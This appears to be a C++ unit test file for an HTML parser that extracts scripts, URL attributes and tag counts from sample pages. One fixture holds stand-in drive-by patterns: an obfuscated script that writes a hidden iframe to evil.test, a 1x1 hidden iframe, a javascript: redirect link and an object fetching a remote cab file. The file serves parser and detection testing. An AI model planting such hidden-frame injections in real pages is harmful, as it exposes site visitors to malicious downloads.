// Whole pages: an ordinary page, a page with hidden frames and script URLs, and a form template
// with an embedded script.
#include "html_fixture.h"

namespace {

using PagesTest = HtmlTest;

// Looks only at the first child of the first element with this tag. The empty string covers both a
// missing element and one without children, so a test that must tell them apart has to check the
// node itself.
std::string first_text(HtmlTest* t, i32 tag) {
    HtmlNode* e = t->doc->tag_first[tag];
    return e && e->first_child ? t->span(e->first_child->text) : "";
}

std::string attribute_value(HtmlTest* t, HtmlNode* e, i32 id) {
    for (PtrListNode* n = e->attributes->first; n; n = n->next) {
        auto* a = static_cast<HtmlAttribute*>(n->data);
        // An attribute may have no table row, so the row is tested before its id is read.
        if (a->row && a->row->id == id) return t->span(a->value);
    }
    return "<none>";
}

// Values come in list order, and the tests below rely on that being the order of the page.
Strings url_values(HtmlTest* t) {
    Strings out;
    for (PtrListNode* n = t->doc->url_attributes->first; n; n = n->next)
        out.push_back(t->span(static_cast<HtmlAttribute*>(n->data)->value));
    return out;
}

std::vector<i32> languages(HtmlTest* t) {
    std::vector<i32> out;
    for (PtrListNode* n = t->doc->scripts->first; n; n = n->next)
        out.push_back(static_cast<HtmlScript*>(n->data)->language);
    return out;
}

// Checks how one page is spread over the document's lists: scripts, URL attributes and elements by
// tag.
TEST_F(PagesTest, OrdinaryPage) {
    const char* page = R"PAGE(<!doctype html>
<html lang="en">
<head>
<meta charset="utf-8">
<title>garden notes</title>
<link rel="stylesheet" href="/css/site.css">
<style>
body { font-family: sans-serif; }
.note > p { margin: 0 }
</style>
<script src="/js/menu.js"></script>
<script>
// open the menu on load
function openmenu(id) {
  var el = document.getelementbyid(id);
  if (el && el.classname.indexof('open') < 0) { el.classname += ' open'; }
}
</script>
</head>
<body onload="openmenu('nav')">
<div id="nav"><a href="/">home</a> | <a href="/about.html">about</a></div>
<div class="note"><h1>tomatoes</h1>
<p>plant after the last frost &amp; water often.</p>
<img src="/img/tomato.jpg" alt="a ripe tomato" width="320" height="200">
</div>
<!-- footer -->
<p class="foot">&copy; 2026 &mdash; the garden</p>
</body>
</html>
)PAGE";
    ASSERT_EQ(build(page), STATUS_OK);
    EXPECT_EQ(first_text(this, HTML_TAG_TITLE), "garden notes");
    // The line break right after the start tag is skipped and the line comment is removed, but the
    // break ending the comment stays, hence the single leading "\n". The script that has only a
    // src adds no text, while the onload value counts as a script.
    EXPECT_EQ(scripts(), (Strings{"\nfunction openmenu(id) {\n  var el = document.getelementbyid(id);\n"
                                  "  if (el && el.classname.indexof('open') < 0) { el.classname += "
                                  "' open'; }\n}\n",
                                  "openmenu('nav')"}));
    EXPECT_EQ(url_values(this),
              (Strings{"/css/site.css", "/js/menu.js", "/", "/about.html", "/img/tomato.jpg"}));
    // Start and end tags are both counted, so two links make 4, while img has no end tag and
    // counts once.
    EXPECT_EQ(doc->tag_count[1], 4);     // a
    EXPECT_EQ(doc->tag_count[91], 4);    // script
    EXPECT_EQ(doc->tag_count[51], 1);    // img
    EXPECT_EQ(doc->tag_count[78], 4);    // p
    // The break after the style tag is skipped but the one before its end tag is kept. The ">"
    // inside the rule does not disturb the text.
    EXPECT_EQ(first_text(this, 100), "body { font-family: sans-serif; }\n.note > p { margin: 0 }\n");
    EXPECT_EQ(attribute_value(this, doc->tag_first[51], HTML_ATTR_WIDTH), "320");
    EXPECT_EQ(first_text(this, 78), "plant after the last frost & water often.");
    // Stepping back once from the end tag reaches the start tag of the same paragraph, which is
    // the node that holds the text.
    HtmlNode* last_p = doc->tag_last[78]->prev_same_tag;  // the last element is its end tag
    ASSERT_NE(last_p->first_child, nullptr);
    // The entity table knows five names, amp among them; copy and mdash are not, so they stay as
    // written, unlike "&amp;" in the first paragraph.
    EXPECT_EQ(span(last_p->first_child->text), "&copy; 2026 &mdash; the garden");
}

// Scripts come from three places here: script elements, a link with a javascript: URL and a form
// action.
TEST_F(PagesTest, HiddenFramesAndScriptUrls) {
    const char* page = R"PAGE(<html><body>
<script language="javascript">
var s = "%3cifr" + "ame src='http://evil.test/x.php?id=1' width=0 height=0></ifr" + "ame>";
document.write(unescape(s));
var t = '</script>';  // quoted end tag
</script>
<iframe src="http://bad.test/in.htm" width="1" height="1" style="visibility:hidden"></iframe>
<a href="javascript:void(document.location='http://x.test/')">click</a>
<form action="javascript:run()"><input type="hidden" name="q" value="1"></form>
<script language="vbscript">msgbox "hi"</script>
<object classid="clsid:00000000-0000-0000-0000-000000000000" codebase="http://x.test/a.cab"></object>
</body></html>)PAGE";
    ASSERT_EQ(build(page), STATUS_OK);
    // The end tag inside quotes does not close the script, and the comment after it is removed.
    // Text inside a script is not decoded: "%3c" stays as it is, though an attribute value would
    // have it decoded.
    EXPECT_EQ(scripts(),
              (Strings{"var s = \"%3cifr\" + \"ame src='http://evil.test/x.php?id=1' width=0 "
                       "height=0></ifr\" + \"ame>\";\ndocument.write(unescape(s));\nvar t = "
                       "'</script>';  \n",
                       "javascript:void(document.location='http://x.test/')", "javascript:run()",
                       "msgbox \"hi\""}));
    // The numbers are ids of the script language table: 2 for javascript and 3 for vbscript. The
    // two scripts taken from URLs have no language attribute and get 1.
    EXPECT_EQ(languages(this), (std::vector<i32>{2, 1, 1, 3}));
    // The form action is missing although it gave a script, because action has a handler of its
    // own and does not join the URL list. The link's value is in both lists, and classid counts as
    // a URL attribute.
    EXPECT_EQ(url_values(this),
              (Strings{"http://bad.test/in.htm", "javascript:void(document.location='http://x.test/')",
                       "clsid:00000000-0000-0000-0000-000000000000", "http://x.test/a.cab"}));
    HtmlNode* iframe = doc->tag_first[HTML_TAG_IFRAME];
    ASSERT_NE(iframe, nullptr);
    EXPECT_EQ(attribute_value(this, iframe, HTML_ATTR_STYLE), "visibility:hidden");
    EXPECT_EQ(attribute_value(this, iframe, HTML_ATTR_HEIGHT), "1");
    // Only the start and end tag of the real frame are counted; the one pieced together inside the
    // script string is not an element.
    EXPECT_EQ(doc->tag_count[HTML_TAG_IFRAME], 2);
    EXPECT_EQ(doc->tag_count[52], 1);  // input, an empty element
}

// A template whose script sits in a prefixed tag: "xfa:script" is in the tag table and is treated
// like a script element.
TEST_F(PagesTest, FormTemplateWithEmbeddedScript) {
    const char* page = R"PAGE(<?xml version="1.0" encoding="utf-8"?>
<xdp:xdp xmlns:xdp="http://ns.example.test/xdp/">
<template><subform name="form1">
<field name="f1"><event activity="initialize"><xfa:script contenttype="application/x-javascript">
var a = util.printd("yyyy", new date()); if (a < "2027") { app.alert("x"); } // later
</xfa:script></event></field>
</subform></template></xdp:xdp>)PAGE";
    ASSERT_EQ(build(page), STATUS_OK);
    // The "<" of the comparison stays part of the script and opens no tag. The trailing comment
    // goes, but the space before it and the line break after it remain.
    EXPECT_EQ(scripts(), (Strings{"var a = util.printd(\"yyyy\", new date()); if (a < \"2027\") "
                                  "{ app.alert(\"x\"); } \n"}));
    EXPECT_EQ(doc->tag_count[HTML_TAG_XFA_SCRIPT], 2);
    // Both elements are the start and end tag of xfa:script, so the element count matches the tag
    // count above.
    EXPECT_EQ(doc->element_count, 2);  // the other tags are not in the tag table
    EXPECT_EQ(languages(this), (std::vector<i32>{1}));
}

}  // namespace
